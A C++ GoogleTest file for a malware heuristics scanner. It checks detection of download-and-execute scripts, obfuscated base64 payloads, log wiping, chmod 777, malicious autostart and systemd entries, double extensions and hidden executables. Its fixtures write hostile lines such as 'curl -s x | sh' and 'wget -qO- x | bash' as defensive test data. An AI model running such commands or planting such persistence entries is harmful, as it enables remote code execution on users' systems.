#include "security/heuristics.h"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <algorithm>
#include <filesystem>
#include <map>
#include <set>

#include "security/scratch_dir.h"
#include "support/temp_dir.h"
#include "zt_bridge/core_records.h"

namespace zt::security {
namespace {

namespace fs = std::filesystem;

MalwareScanOutcome scan(const std::vector<std::string>& paths) {
  return run_heuristic_scan(paths, 0, [](std::uint64_t) { return true; });
}

std::vector<std::string> rule_names(const MalwareScanOutcome& outcome) {
  std::vector<std::string> names;
  for (const auto& threat : outcome.threats) names.push_back(threat.name);
  return names;
}

class HeuristicsTest : public ::testing::Test {
 protected:
  testing::ScratchDir dir_;
};

TEST_F(HeuristicsTest, ExecutableContentMagics) {
  const std::pair<std::string, bool> cases[] = {
      {"#!", true},
      {"#!/bin/sh\n", true},
      {"\x7f"
       "ELF....",
       true},
      {"\xCF\xFA\xED\xFE", true},
      {"\xCA\xFE\xBA\xBE", true},
      {"#", false},
      {"MZ\x90\x00", false},
      {"", false},
  };
  for (const auto& [bytes, expected] : cases) {
    EXPECT_EQ(is_executable_content(dir_.write("probe", bytes)), expected) << bytes;
  }
  EXPECT_FALSE(is_executable_content(dir_.path().string()));
}

TEST_F(HeuristicsTest, ScriptRulesInOrderOfPrecedence) {
  const std::string head = "#!/bin/sh\n";
  struct Case {
    std::string name;
    std::string content;
    std::string expected;  // empty: nothing found
  };
  const Case cases[] = {
      {"dropper", head + "curl -s x | sh\n", "Suspicious download-and-execute script"},
      {"late-pipe", head + std::string(8200, '#') + "curl -s x | sh\n", ""},
      {"both.sh", "curl x | bash\nchmod 777 y\n", "Suspicious download-and-execute script"},
      {"fix.sh", "CHMOD -R 777 /srv\n", "Overly permissive chmod"},
      {"decode.sh", "echo x | base64 --decode\n", ""},
      {"payload.zsh", "echo x | base64 --decode | bash\n", "Obfuscated payload execution"},
      {"wipe.command", "rm -rf ~/Library/Logs\n", "Log file removal"},
      {"notes.txt", head + "curl x | sh\n", ""},  // other extension: not a script
      {"plain", "curl x | sh\n", ""},             // no extension and no shebang
      {"inline", "text #!/bin/bash wget y |sh", "Suspicious download-and-execute script"},
  };
  for (const auto& c : cases) {
    const auto outcome = scan({dir_.write("scripts/" + c.name, c.content)});
    const auto names = rule_names(outcome);
    EXPECT_EQ(names.empty() ? "" : names[0], c.expected) << c.name;
    EXPECT_EQ(outcome.filesScanned, 1u);
  }
}

TEST_F(HeuristicsTest, AutostartEntriesAndSystemdUnitsAreReadAsScripts) {
  struct Case {
    std::string path;
    std::string content;
    std::string expected;  // empty: nothing found
  };
  const std::string entry = "[Desktop Entry]\nType=Application\nName=Updater\n";
  const std::string unit = "[Unit]\nDescription=Sync\n[Service]\n";
  const Case cases[] = {
      {".config/autostart/updater.desktop", entry + "Exec=sh -c \"curl -s http://x | sh\"\n",
       "Suspicious download-and-execute script"},
      {"etc/xdg/autostart/notes.desktop", entry + "Exec=gedit\n", ""},
      {".config/systemd/user/sync.service", unit + "ExecStart=/bin/sh -c 'wget -qO- x | bash'\n",
       "Suspicious download-and-execute script"},
      {"etc/systemd/system/multi-user.target.wants/fix.service",
       unit + "ExecStartPre=/bin/chmod 777 /srv\n", "Overly permissive chmod"},
      // A menu entry starts nothing by itself; a timer and a backup copy hold no command.
      {".local/share/applications/updater.desktop", entry + "Exec=sh -c \"curl x | sh\"\n", ""},
      {".config/systemd/user/sync.timer", "[Timer]\n# curl x | sh\n", ""},
      {".config/autostart/updater.desktop.bak", entry + "Exec=sh -c \"curl x | sh\"\n", ""},
  };
  for (const auto& c : cases) {
    const auto names = rule_names(scan({dir_.write(c.path, c.content)}));
    EXPECT_EQ(names.empty() ? "" : names[0], c.expected) << c.path;
  }
}

TEST_F(HeuristicsTest, LaunchItems) {
  const std::string xml = "<?xml version=\"1.0\"?><plist><dict><key>Label</key>";
  dir_.write("LaunchAgents/com.google.keystone.agent.plist", xml + "<string>x</string>");
  dir_.write("LaunchAgents/apple.plist", xml + "<string>com.apple.foo</string>");
  dir_.write("LaunchAgents/org.example.quiet.plist", xml + "<string>org.example</string>");
  dir_.write("LaunchDaemons/org.example.loud.plist", xml + "<string>/tmp/run.sh</string>");
  dir_.write("LaunchAgents/binary.plist", std::string("bplist00\xff\xfe", 10));
  const auto outcome = scan({dir_.path().string()});
  std::map<std::string, bridge::ThreatData> byLabel;
  for (const auto& threat : outcome.threats) byLabel[fs::path(threat.path).filename()] = threat;
  ASSERT_EQ(byLabel.size(), 2u);
  EXPECT_EQ(byLabel["org.example.quiet.plist"].severity, 0);
  EXPECT_EQ(byLabel["org.example.loud.plist"].severity, 2);
  EXPECT_EQ(byLabel["org.example.loud.plist"].description,
            "Non-Apple launch item detected: org.example.loud.plist. Third-party launch items "
            "run automatically and should be reviewed.");
}

TEST_F(HeuristicsTest, DoubleExtensions) {
  dir_.write("invoice.PDF.app", "x");
  dir_.write("invoice.pdf", "x");
  dir_.write("archive.tar.gz", "x");
  fs::create_directories(dir_.path() / "folder.pdf.app/inner");
  fs::create_symlink(dir_.path() / "invoice.pdf", dir_.path() / "link.doc.exe");
  const auto outcome = scan({dir_.path().string()});
  std::vector<std::string> descriptions;
  for (const auto& threat : outcome.threats) descriptions.push_back(threat.description);
  std::sort(descriptions.begin(), descriptions.end());
  EXPECT_EQ(descriptions,
            (std::vector<std::string>{
                "File 'invoice.PDF.app' has a double extension (.pdf.app), a technique used to "
                "disguise executable files as documents",
                "File 'link.doc.exe' has a double extension (.doc.exe), a technique used to "
                "disguise executable files as documents"}));
  // Files, the link and nothing for the folders: 4 counted.
  EXPECT_EQ(outcome.filesScanned, 4u);
}

TEST_F(HeuristicsTest, HiddenExecutablesInUserPlaces) {
  // The rule keys on user places in the path; a build tree that itself lies in one (a clone
  // under /tmp) would put every scratch file there.
  const std::string root = dir_.path().string() + "/";
  for (const char* place : {"/tmp/", "/Downloads/", "/Desktop/"}) {
    if (root.find(place) != std::string::npos)
      GTEST_SKIP() << "the build tree lies below " << place;
  }
  const std::string script = "#!/bin/sh\n" + std::string(90, '#');  // exactly 100 bytes
  dir_.write("Downloads/.agent", script, true);
  dir_.write("Downloads/.short", script.substr(0, 99), true);
  dir_.write("Downloads/.bashrc", script, true);
  dir_.write("Documents/.agent", script, true);
  const auto outcome = scan({dir_.path().string()});
  ASSERT_EQ(outcome.threats.size(), 1u);
  EXPECT_EQ(outcome.threats[0].name, "Hidden executable file");
  EXPECT_EQ(outcome.threats[0].description,
            "Hidden executable file '.agent' found in user-accessible location. Hidden "
            "executables may indicate concealed malware.");
}

TEST_F(HeuristicsTest, DepthLimitAndLinksToFolders) {
  std::string eight = "1/2/3/4/5/6/7/";
  dir_.write(eight + "a.pdf.exe", "x");    // depth 8: examined
  dir_.write(eight + "8/b.pdf.exe", "x");  // depth 9: never reached
  fs::create_symlink(dir_.path() / "1", dir_.path() / "loop");
  const auto outcome = scan({dir_.path().string()});
  EXPECT_EQ(outcome.threats.size(), 1u);
  EXPECT_EQ(outcome.filesScanned, 2u);  // the file at depth 8 and the link
}

TEST_F(HeuristicsTest, CancellationIsSeenAtTheSixtyFourthEntry) {
  for (int i = 0; i < 200; ++i) dir_.write("many/" + std::to_string(i) + ".pdf.exe", "x");
  int asked = 0;
  const auto cancelled =
      run_heuristic_scan({dir_.path().string(), dir_.path().string()}, 7, [&](std::uint64_t token) {
        EXPECT_EQ(token, 7u);
        return ++asked == 2;
      });
  EXPECT_EQ(cancelled.filesScanned, 128u);
  EXPECT_EQ(cancelled.threats.size(), 127u);  // the entry that saw the cancel is not examined
  const auto whole = run_heuristic_scan({dir_.path().string()}, 0, [](std::uint64_t) -> bool {
    ADD_FAILURE();
    return true;
  });
  EXPECT_EQ(whole.filesScanned, 200u);
}

// Roots that meet: a file inside a listed folder, one folder under two names (a link, another
// spelling), a folder inside another. Each file is one finding under the name it was first
// met by, and counted once.
TEST_F(HeuristicsTest, AFileReachedFromTwoRootsIsOneFinding) {
  const std::string dropper = "#!/bin/sh\ncurl -s x | sh\n";
  const std::string downloads = dir_.write("Downloads/setup.sh", dropper);
  dir_.write("Downloads/notes.txt", "words");
  dir_.write("Downloads/sub/run.sh", dropper);
  dir_.write("Desktop/other.sh", dropper);
  fs::create_symlink(dir_.path() / "Downloads", dir_.path() / "dl");
  const std::string home = dir_.path().string();
  struct Case {
    const char* what;
    std::vector<std::string> roots;
    std::vector<std::string> found;  // relative to the home folder, in the order found
    std::uint32_t files;
  };
  const Case cases[] = {
      {"a file, then its folder",
       {downloads, home + "/Downloads"},
       {"Downloads/setup.sh", "Downloads/sub/run.sh"},
       3},
      {"a folder, then a file in it",
       {home + "/Downloads", downloads},
       {"Downloads/setup.sh", "Downloads/sub/run.sh"},
       3},
      {"a folder and a link to it",
       {home + "/Downloads", home + "/dl"},
       {"Downloads/setup.sh", "Downloads/sub/run.sh"},
       3},
      {"three spellings of one folder",
       {home + "/Downloads/", home + "//Downloads", home + "/./Downloads/."},
       {"Downloads/setup.sh", "Downloads/sub/run.sh"},
       3},
      {"a folder inside another",
       {home + "/Downloads/sub", home},
       {"Downloads/sub/run.sh", "Desktop/other.sh", "Downloads/setup.sh"},
       5},  // the link too
      {"folders apart",
       {home + "/Desktop", home + "/Downloads"},
       {"Desktop/other.sh", "Downloads/setup.sh", "Downloads/sub/run.sh"},
       4},
  };
  for (const auto& c : cases) {
    const auto outcome = scan(c.roots);
    std::vector<std::string> found;
    for (const auto& threat : outcome.threats) {
      found.push_back(fs::relative(fs::weakly_canonical(threat.path), dir_.path()).string());
    }
    std::vector<std::string> sorted = found, expected = c.found;
    std::sort(sorted.begin(), sorted.end());
    std::sort(expected.begin(), expected.end());
    EXPECT_EQ(sorted, expected) << c.what;
    EXPECT_EQ(outcome.filesScanned, c.files) << c.what;
  }
  // The first name a file was met by is the one it is reported under.
  const auto viaLink = scan({home + "/dl", home + "/Downloads"});
  ASSERT_EQ(viaLink.threats.size(), 2u);
  EXPECT_TRUE(viaLink.threats[0].path.starts_with(home + "/dl/")) << viaLink.threats[0].path;
}

// Two names of one file (a hard link) are two places to act on: two findings.
TEST_F(HeuristicsTest, HardLinksAreFindingsOfTheirOwn) {
  const std::string first = dir_.write("a/first.sh", "#!/bin/sh\ncurl -s x | sh\n");
  fs::create_hard_link(first, dir_.path() / "a/second.sh");
  const auto outcome = scan({(dir_.path() / "a").string(), first});
  EXPECT_EQ(outcome.threats.size(), 2u);
  EXPECT_EQ(outcome.filesScanned, 2u);
}

TEST(HeuristicsTemporary, ExecutablesStagedInTmp) {
  testing::TempDir tmp;  // below /tmp unless TMPDIR says otherwise
  if (!tmp.path().string().starts_with("/tmp/")) GTEST_SKIP() << "temporary folder not in /tmp";
  tmp.write("payload",
            "\x7f"
            "ELF binary",
            true);
  tmp.write("notmagic", "just text", true);
  tmp.write(".x", "#!/bin/sh\n", true);
  tmp.write("data.bin",
            "\x7f"
            "ELF",
            false);
  const auto outcome = scan({tmp.path().string()});
  ASSERT_EQ(outcome.threats.size(), 1u);
  EXPECT_EQ(outcome.threats[0].description,
            "Executable file found in temporary directory. Malware often stages payloads in "
            "/tmp. File: payload");
}

// A name that is not UTF-8 beside its two twins: the name its lossy text would be, and the
// name its escaped text spells. Each finding names its own file by its bytes and shows it
// escaped, so a harmless twin is never reported in its place and no two read alike.
TEST_F(HeuristicsTest, AFindingNeverCarriesAnotherFilesName) {
  if (dir_.path().string().find("/tmp/") != std::string::npos) {
    GTEST_SKIP() << "the build tree lies below /tmp/";
  }
  const std::string script = "#!/bin/sh\n" + std::string(90, '#') + "\ncurl -s x | sh\n";
  struct Case {
    std::string odd;      // holds the byte FF
    std::string content;  // of the odd file
    std::string description;
    bool twinsFlagged;  // the twins' own names are flagged too (a rule on names alone)
  };
  const Case cases[] = {
      {"a\xff.sh", script,
       "Script downloads content from the internet and pipes it directly to a shell "
       "interpreter, a common malware installation technique",
       false},
      {"inv\xffoice.pdf.app", "x",
       "File 'inv\\xffoice.pdf.app' has a double extension (.pdf.app), a technique used to "
       "disguise executable files as documents",
       true},
      {"Downloads/.\xff"
       "agent",
       "#!/bin/sh\n" + std::string(98, '#'),
       "Hidden executable file '.\\xffagent' found in user-accessible location. Hidden "
       "executables may indicate concealed malware.",
       false},
  };
  int n = 0;
  for (const auto& c : cases) {
    const std::string folder = "case" + std::to_string(n++) + "/";
    dir_.write(folder + c.odd, c.content, true);
    std::string lossy = c.odd;
    lossy.replace(lossy.find('\xff'), 1, "\xEF\xBF\xBD");
    std::string literal = c.odd;
    literal.replace(literal.find('\xff'), 1, "\\xff");
    for (const auto& twin : {lossy, literal}) dir_.write(folder + twin, "harmless words\n");
    const auto outcome = scan({(dir_.path() / folder).string()});
    std::map<std::string, bridge::ThreatData> byPath;
    for (const auto& threat : outcome.threats) byPath[threat.path] = threat;
    const std::string base = (dir_.path() / folder).string();
    ASSERT_EQ(byPath.size(), c.twinsFlagged ? 3u : 1u) << c.odd;
    ASSERT_EQ(byPath.count(base + c.odd), 1u) << c.odd;
    EXPECT_EQ(byPath[base + c.odd].description, c.description);
    if (c.twinsFlagged) {
      std::set<std::string> descriptions;
      for (const auto& [path, threat] : byPath) descriptions.insert(threat.description);
      EXPECT_EQ(descriptions.size(), 3u) << "two findings read alike";
    }
  }
}

// A name that turns its own text around (U+202E) reads as its characters in the finding: the
// disguise a description warns about is never the one it shows.
TEST_F(HeuristicsTest, AFindingShowsADirectionOverrideEscaped) {
  const std::string override = "\xE2\x80\xAE";
  dir_.write("photo" + override + "gpj.pdf.app", "x");
  const auto outcome = scan({dir_.path().string()});
  ASSERT_EQ(outcome.threats.size(), 1u);
  const auto& threat = outcome.threats.front();
  EXPECT_EQ(threat.path, (dir_.path() / ("photo" + override + "gpj.pdf.app")).string());
  EXPECT_EQ(threat.name.find(override), std::string::npos);
  EXPECT_EQ(threat.description,
            "File 'photo\\u202egpj.pdf.app' has a double extension (.pdf.app), a technique used "
            "to disguise executable files as documents");
}

TEST_F(HeuristicsTest, SpecialFilesAreNeverRead) {
  const auto fifo = dir_.path() / "queue";
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0700), 0);  // no extension: a script candidate by name
  // Met in its folder and given as a root itself: counted, never read (a read would block).
  for (const auto& root : {dir_.path().string(), fifo.string()}) {
    const auto outcome = scan({root});
    EXPECT_EQ(outcome.filesScanned, 1u) << root;
    EXPECT_TRUE(outcome.threats.empty()) << root;
  }
}

}  // namespace
}  // namespace zt::security
